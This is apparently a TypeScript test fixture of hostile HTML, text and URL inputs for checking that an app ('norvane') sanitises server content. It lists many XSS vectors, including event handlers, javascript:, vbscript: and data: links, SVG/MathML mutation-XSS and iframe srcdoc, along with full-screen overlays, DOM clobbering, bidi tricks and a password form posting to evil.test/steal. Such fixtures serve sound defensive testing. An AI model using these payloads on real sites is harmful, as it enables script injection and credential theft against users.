/**
 * Hostile server content. Every trick that could run sets `window.__norvaneXss`; every one that
 * could restyle or cover the app paints red (rgb(255, 0, 0)).
 */
export const FLAG = '__norvaneXss';
export const RED = 'rgb(255, 0, 0)';

const NESTED = 1200;
export const LONG_WORD = 'W'.repeat(20_000);

/** One hostile HTML body holding every trick. */
export const HOSTILE_HTML = [
  `<p class="hostile-start">Hostile body</p>`,
  `<script>window.${FLAG}='script'</script>`,
  `<img src="x" onerror="window.${FLAG}='onerror'">`,
  `<p onclick="window.${FLAG}='onclick'" id="xss-onclick">tap me</p>`,
  `<svg onload="window.${FLAG}='svg-onload'"><animate onbegin="window.${FLAG}='svg-animate'" attributeName="x" dur="1s"></animate>`,
  `<a xlink:href="javascript:window.${FLAG}='svg-link'"><text x="0" y="15">svg link</text></a></svg>`,
  `<svg><foreignObject><img src="x" onerror="window.${FLAG}='foreign-object'"></foreignObject></svg>`,
  `<math><mtext><table><mglyph><style><img src="x" onerror="window.${FLAG}='mathml-mxss'"></style></mglyph></table></mtext></math>`,
  `<math href="javascript:window.${FLAG}='mathml-href'"><mi>x</mi></math>`,
  `<a href="javascript:window.${FLAG}='javascript-link'" id="xss-javascript">javascript link</a>`,
  `<a href=" JaVaScRiPt:window.${FLAG}='javascript-case'" id="xss-javascript-case">javascript in capitals</a>`,
  `<a href="vbscript:msgbox(1)" id="xss-vbscript">vbscript link</a>`,
  `<a href="data:text/html,&lt;script&gt;parent.${FLAG}='data-link'&lt;/script&gt;" id="xss-data">data link</a>`,
  `<iframe src="javascript:parent.${FLAG}='iframe'"></iframe>`,
  `<iframe srcdoc="<script>parent.${FLAG}='srcdoc'</script>"></iframe>`,
  `<object data="javascript:window.${FLAG}='object'"></object><embed src="javascript:window.${FLAG}='embed'">`,
  `<meta http-equiv="refresh" content="0;url=javascript:window.${FLAG}='meta'">`,
  `<details open ontoggle="window.${FLAG}='ontoggle'"><summary>details</summary></details>`,
  `<style>ion-tab-bar, ion-toolbar, ion-header { display: none !important } body, ion-content { background: ${RED} !important } * { color: ${RED} !important }</style>`,
  `<link rel="stylesheet" href="data:text/css,body{display:none}">`,
  `<form action="https://evil.test/steal" method="post"><input name="password" type="password"><button id="xss-submit">Send</button></form>`,
  `<div id="xss-overlay" style="position: fixed; inset: 0; z-index: 2147483647; background: ${RED}">overlay</div>`,
  `<div style="position: absolute; top: -200px; left: -200px; width: 3000px; height: 3000px; background: ${RED}">wide block</div>`,
  `<img name="getElementById" src="x"><form name="querySelector"></form><a id="norvaneTest" name="norvaneTest"></a><img name="cookie">`,
  `<div class="ion-page">a block with the app's page class</div>`,
  `<p class="hostile-long">${LONG_WORD}</p>`,
  `<p class="hostile-bidi">\u202Eevil text\u202C and \u2067isolate\u2069 \u200Fend</p>`,
  '<div>'.repeat(NESTED) + 'deep' + '</div>'.repeat(NESTED),
  `<p class="hostile-end">End of body</p>`,
].join('\n');

/** Hostile plain texts for titles, names, tags and descriptions (shown as text, never as HTML). */
export const HOSTILE_TEXTS = [
  `<img src=x onerror="window.${FLAG}='title-img'">`,
  `<script>window.${FLAG}='title-script'</script>`,
  `\u202Eelttit desrever\u202C`,
  LONG_WORD,
  `<style>*{color:${RED}!important}</style><div style="position:fixed;inset:0;background:${RED}">x</div>`,
  `javascript:window.${FLAG}='title-javascript'`,
];

/** Content page addresses a server could hand out, and whether the frame may show them. */
export const HOSTILE_ADDRESSES = [
  `javascript:parent.${FLAG}='address'`,
  ` JAVASCRIPT:parent.${FLAG}='address-case'`,
  `vbscript:msgbox(1)`,
  `data:text/html,<script>parent.${FLAG}='address-data'</script>`,
  `data:image/svg+xml,<svg xmlns="http://www.w3.org/2000/svg" onload="parent.${FLAG}='address-svg'"/>`,
];
